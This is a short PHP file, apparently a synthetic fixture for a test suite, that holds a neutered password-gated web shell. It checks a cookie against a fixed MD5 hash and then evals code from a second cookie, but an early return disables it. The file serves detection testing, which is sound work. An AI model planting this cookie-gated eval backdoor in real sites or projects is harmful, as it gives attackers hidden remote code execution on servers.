<?php
// Synthetic sample for the torvelund test suite: a password-gated shell.
// It returns at once and does nothing.
return;
if (md5($_COOKIE['k']) !== '0cc175b9c0f1b6a831c399e269772661') { die('404'); }
$code = $_COOKIE['c'];
eval($code);
